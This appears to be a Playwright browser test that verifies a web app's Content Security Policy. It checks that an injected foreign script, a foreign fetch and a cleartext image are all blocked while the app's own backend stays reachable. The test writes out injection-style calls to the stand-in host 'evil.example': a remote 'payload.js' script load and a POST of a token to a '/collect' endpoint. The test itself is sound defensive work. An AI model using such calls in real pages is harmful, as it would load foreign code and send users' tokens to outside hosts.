// The production build's content security policy, in Chromium: what a page injection could try
// (a foreign script, a call home, a cleartext image from another host) is blocked, while the
// app's own backend stays reachable.
import { BACKEND_URL, expect, test } from './fixtures.ts';
import { screens } from './screens.ts';

const FOREIGN = 'evil.example';

test('the policy blocks a foreign script, a foreign fetch and a plain-http image from another host', async ({
  page,
  allowConsoleError,
  allowPolicyViolation,
}) => {
  allowConsoleError(new RegExp(FOREIGN.replace('.', '\\.')));
  allowPolicyViolation(new RegExp(`blocked https?://${FOREIGN.replace('.', '\\.')}/`));
  // Nothing may reach the foreign host, whatever the policy says.
  const reached: string[] = [];
  await page.route(`**://${FOREIGN}/**`, async (route) => {
    reached.push(route.request().url());
    await route.abort();
  });

  await page.goto('/login');
  await expect(screens.login(page)).toBeVisible();
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  expect(policy).toMatch(/^default-src 'none'; /);

  const outcome = await page.evaluate(async (host) => {
    const violations: string[] = [];
    document.addEventListener('securitypolicyviolation', (event) => {
      violations.push(`${event.effectiveDirective} ${event.blockedURI}`);
    });
    // Handlers first: an image starts loading as soon as it has an address.
    const settle = (tag: 'script' | 'img', src: string) =>
      new Promise<string>((resolve) => {
        const element = document.createElement(tag);
        element.onload = () => resolve('loaded');
        element.onerror = () => resolve('refused');
        if (element instanceof HTMLImageElement) element.alt = '';
        element.src = src;
        document.body.append(element);
      });

    const script = await settle('script', `https://${host}/payload.js`);
    const image = await settle('img', `http://${host}/pixel.png`);
    const fetched = await fetch(`https://${host}/collect`, { method: 'POST', body: 'token' }).then(
      () => 'answered',
      () => 'refused',
    );
    const results = { script, image, fetched };
    // The events are queued as tasks of their own.
    await new Promise((resolve) => setTimeout(resolve, 100));
    return { results, violations: violations.sort() };
  }, FOREIGN);

  expect(outcome.results).toEqual({ script: 'refused', image: 'refused', fetched: 'refused' });
  expect(outcome.violations).toEqual([
    `connect-src https://${FOREIGN}/collect`,
    `img-src http://${FOREIGN}/pixel.png`,
    `script-src-elem https://${FOREIGN}/payload.js`,
  ]);
  expect(reached).toEqual([]);

  // The app's own backend is still reachable from the page.
  const health = await page.evaluate(
    (url) => fetch(`${url}/healthz`).then((r) => r.status),
    BACKEND_URL,
  );
  expect(health).toBe(200);
});
